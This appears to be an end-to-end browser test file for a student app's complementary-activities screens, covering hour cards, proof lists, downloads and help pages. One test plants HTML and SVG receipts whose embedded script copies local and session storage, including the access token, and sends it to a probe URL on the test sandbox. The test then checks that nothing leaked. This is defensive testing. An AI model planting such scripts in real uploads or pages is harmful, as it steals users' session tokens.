import { type AppPage, closeBrowser, openApp } from '../support/browser';
import { sandbox } from '../support/sandboxControl';
import { signInFirstTime } from '../support/signInRoads';

const base = '/subject/orchestrator/activities/extracurricular';
const flags = {
  show_extracurricular_activities: true,
  show_extracurricular_activities_proofs: true,
  enable_help_section: true,
};

/** Mariana signs in on a new browser: nothing kept on the device, so the first-time path asks her name. */
async function signedIn(): Promise<AppPage> {
  const app = await openApp();
  await signInFirstTime(app);
  return app;
}

const activitiesRequests = async () => (await sandbox.log()).filter((request) => request.path.startsWith(`${base}/institutionCode/`));

async function toActivitiesPage(app: AppPage): Promise<void> {
  await app.page.getByRole('tab', { name: 'Meu Curso' }).click();
  await app.page.getByTestId('complementary-hours-card').getByText('68%').waitFor();
  await app.page.getByTestId('complementary-hours-card').click();
  await app.page.waitForURL('**/extracurricularActivities');
  await app.page.getByText('31/01/2027').waitFor();
}

/** The labels of the "custom_error" events the app logged so far. */
const loggedErrors = (app: AppPage) =>
  app.page.evaluate(() => {
    const recorder = (window as unknown as { __zuviRecorder?: { events: { name: string; params: Record<string, string> }[] } })
      .__zuviRecorder;
    return (recorder?.events ?? []).filter((event) => event.name === 'custom_error').map((event) => event.params.label);
  });

async function download(app: AppPage, name: string): Promise<void> {
  await app.page.getByText('SALVAR', { exact: true }).waitFor();
  await app.page.getByText(name).waitFor();
  const saved = app.page.waitForEvent('download');
  await app.page.getByText('Baixar').click();
  expect((await saved).suggestedFilename()).toBe(name);
}

// A student's own receipt that is a page with a script: opened by "Baixar", it would read the app's
// storage, where the access token is, and send it away.
const stealing = (kind: string) =>
  `const stolen = JSON.stringify({ kind: '${kind}', local: { ...localStorage }, session: { ...sessionStorage } });` +
  `(window.opener || window.parent).__stolen = stolen;` +
  `fetch('${sandbox.url}/__probe?stolen=' + encodeURIComponent(stolen), { mode: 'no-cors' });`;

const hostileReceipts = [
  {
    receiptTitle: 'Certificado de monitoria',
    documentType: 'html',
    fileDigest: 'f00d0000000000000000000000000001',
    // As a file store serves what it was given.
    contentType: 'application/octet-stream',
    body: `<meta charset="utf-8"><h1>Certificado</h1><script>${stealing('html')}</script>`,
    saved: 'certificado-de-monitoria.html',
  },
  {
    receiptTitle: 'Certificado em imagem',
    documentType: 'svg',
    fileDigest: 'f00d0000000000000000000000000002',
    contentType: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${stealing('svg')}</script></svg>`,
    saved: 'certificado-em-imagem.svg',
  },
];

describe('complementary activities', () => {
  let app: AppPage;

  beforeEach(async () => {
    await sandbox.reset();
    await sandbox.flags(flags);
  });
  afterEach(() => app?.context.close());
  afterAll(() => closeBrowser());

  it('shows the hours on "Meu Curso", the page, the proofs with their filters and files, the regulation and the help', async () => {
    app = await signedIn();
    await app.page.getByRole('tab', { name: 'Meu Curso' }).click();
    const card = app.page.getByTestId('complementary-hours-card');
    await card.getByText('68%').waitFor();
    await card.getByText('136h de 200h').waitFor();
    await app.page.waitForTimeout(1200);
    await app.screenshot('activities-course-card');

    await card.click();
    await app.page.waitForURL('**/extracurricularActivities');
    await app.page.getByText('31/01/2027').waitFor();
    await app.page.getByText('64 horas').waitFor();
    await app.page.getByText('A CUMPRIR', { exact: true }).waitFor();
    await app.page.getByLabel('Prazo de envio: 31 de janeiro de 2027. ').waitFor();
    // The card's summary is shown as it is: no second request.
    expect(await activitiesRequests()).toHaveLength(1);
    await app.page.waitForTimeout(500);
    await app.screenshot('activities-page');
    // Neither the card nor the page had an error to show, so none was logged.
    expect(await loggedErrors(app)).toEqual([]);

    await app.page.getByText('Meus comprovantes').click();
    await app.page.waitForURL('**/extracurricularActivities/proofs');
    const items = app.page.getByLabel(/, Status /);
    await items.first().waitFor();
    expect(await items.count()).toBe(6);
    await app.page.getByLabel('Palestra: Ética & Dados na Saúde, Status OUTRO, 1 hora.').waitFor();
    await app.screenshot('activities-proofs');

    await app.page.getByText('Em análise', { exact: true }).click();
    await app.page.getByText('Congresso Paulista de Clínica Médica').waitFor();
    expect(await items.count()).toBe(1);
    await app.screenshot('activities-proofs-filtered');
    await app.page.getByText('Todos', { exact: true }).click();
    await app.page.getByText('Monitoria de Anatomia Humana').click();
    await app.page.waitForURL('**/extracurricularActivities/proofs/details');
    const details = app.page.getByRole('group', { name: 'Detalhes da atividade complementar' });
    for (const text of ['Aprovado', '02/07/2024', 'Monitoria', '60 horas', '28/06/2024']) {
      await details.getByText(text, { exact: true }).waitFor();
    }
    await app.screenshot('activities-proof-details');

    await app.page.getByLabel('Download do comprovante').click();
    await app.page.waitForTimeout(600);
    await app.screenshot('activities-proof-save-sheet');
    await download(app, 'monitoria-de-anatomia-humana.pdf');
    const fileRequest = (await sandbox.log()).find((request) => request.path === `${base}/file/receipt`);
    expect(fileRequest?.query.fileDigest).toBe('c8bf72edec4240d7287127026e36e9f8');

    await app.page.getByLabel('Detalhes da atividade complementar').getByTestId('top-bar-back').click();
    await app.page.waitForURL('**/extracurricularActivities/proofs');
    await app.page.getByTestId('top-bar-back').last().click();
    await app.page.waitForURL('**/extracurricularActivities');
    await app.page.getByText('Regulamento', { exact: true }).click();
    await app.page.waitForURL('**/extracurricularActivities/regulations');
    await app.page.getByTestId('regulation-card').first().waitFor();
    await app.screenshot('activities-regulations');
    await app.page.getByTestId('regulation-card').first().click();
    await download(app, 'regulamento-de-atividades-complementares-medicina.pdf');

    await app.page.getByLabel('Regulamento').getByTestId('top-bar-back').click();
    await app.page.waitForURL('**/extracurricularActivities');
    await app.page.getByLabel('ajuda', { exact: true }).click();
    await app.page.waitForURL('**/extracurricularActivities/help');
    await app.page.getByText('Sobre Atividades complementares').waitFor();
    await app.page.getByText('Sobre Temas Transversais').waitFor();
    await app.screenshot('activities-help');
    await app.page.getByText('Sobre Atividades complementares').click();
    await app.page.waitForURL('**/help/search');
    await app.page.waitForTimeout(800);
    await app.screenshot('activities-help-search');
    expect(app.consoleErrors).toEqual([]);
  });

  it('offers a reload on the card when the hours fail to load', async () => {
    await sandbox.switches({ fail500: 1, pathPrefix: `${base}/institutionCode/` });
    app = await signedIn();
    await app.page.getByRole('tab', { name: 'Meu Curso' }).click();
    await app.page.getByText('Não encontramos suas horas').waitFor();
    await app.screenshot('activities-card-error');
    // Once, for the error the card shows, and nothing before its load.
    expect(await loggedErrors(app)).toEqual(['Atividades complementares']);
    await app.page.getByText('Recarregar').click();
    await app.page.getByTestId('complementary-hours-card').getByText('68%').waitFor();
  });

  it('keeps the details page when the proof file fails, and downloads at the second tap', async () => {
    app = await signedIn();
    await toActivitiesPage(app);
    await app.page.getByText('Meus comprovantes').click();
    await app.page.getByText('Monitoria de Anatomia Humana').click();
    await app.page.getByText('28/06/2024').waitFor();
    await sandbox.switches({ fail500: 1, pathPrefix: `${base}/file/receipt` });
    await app.page.getByLabel('Download do comprovante').click();
    const dialog = app.page.getByRole('dialog', { name: 'Erro de carregamento' });
    await dialog.waitFor();
    await app.screenshot('activities-proof-download-error');
    await dialog.getByText('OK', { exact: true }).click();
    await dialog.waitFor({ state: 'detached' });
    expect(new URL(app.page.url()).pathname).toBe('/extracurricularActivities/proofs/details');
    await app.page.getByLabel('Download do comprovante').click();
    await download(app, 'monitoria-de-anatomia-humana.pdf');
  });

  it('saves a receipt that is a page with a script as a download, never opening it as a page of the app', async () => {
    for (const { saved: _saved, ...receipt } of hostileReceipts) await sandbox.plantReceipt(receipt);
    app = await signedIn();
    await toActivitiesPage(app);
    await app.page.getByText('Meus comprovantes').click();
    await app.page.waitForURL('**/extracurricularActivities/proofs');
    const popups: string[] = [];
    app.context.on('page', (page) => popups.push(page.url()));

    for (const { receiptTitle, saved } of hostileReceipts) {
      await app.page.getByText(receiptTitle).click();
      await app.page.waitForURL('**/extracurricularActivities/proofs/details');
      await app.page.getByLabel('Download do comprovante').click();
      await download(app, saved);
      // "Baixar" opens the saved file 2 s after saving it.
      await app.page.waitForFunction(
        (path) => ((window as { __zuviOpenedFiles?: string[] }).__zuviOpenedFiles ?? []).includes(path),
        `/downloads/${saved}`,
      );
      await app.page.waitForTimeout(800);
      await app.screenshot(`activities-proof-${saved.slice(saved.lastIndexOf('.') + 1)}-opened`);
      const handedOver = await app.page.evaluate(
        () =>
          (window as { __zuviDownloads?: { name: string; blob: Blob }[] }).__zuviDownloads?.map((entry) => [entry.name, entry.blob.type]) ??
          [],
      );
      expect(handedOver.at(-1)).toEqual([saved, 'application/octet-stream']);
      await app.page.getByLabel('Detalhes da atividade complementar').getByTestId('top-bar-back').click();
      await app.page.waitForURL('**/extracurricularActivities/proofs');
    }

    expect(await app.page.evaluate(() => (window as { __stolen?: string }).__stolen ?? null)).toBeNull();
    const leaks = (await sandbox.log()).filter((request) => request.path === '/__probe' && 'stolen' in request.query);
    expect(leaks).toEqual([]);
    expect(popups).toEqual([]);
    expect(
      (await sandbox.log()).filter((request) => request.path.endsWith('/file/receipt')).map((request) => request.query.fileDigest),
    ).toEqual(hostileReceipts.map((receipt) => receipt.fileDigest));
    expect(app.consoleErrors).toEqual([]);
  });
});
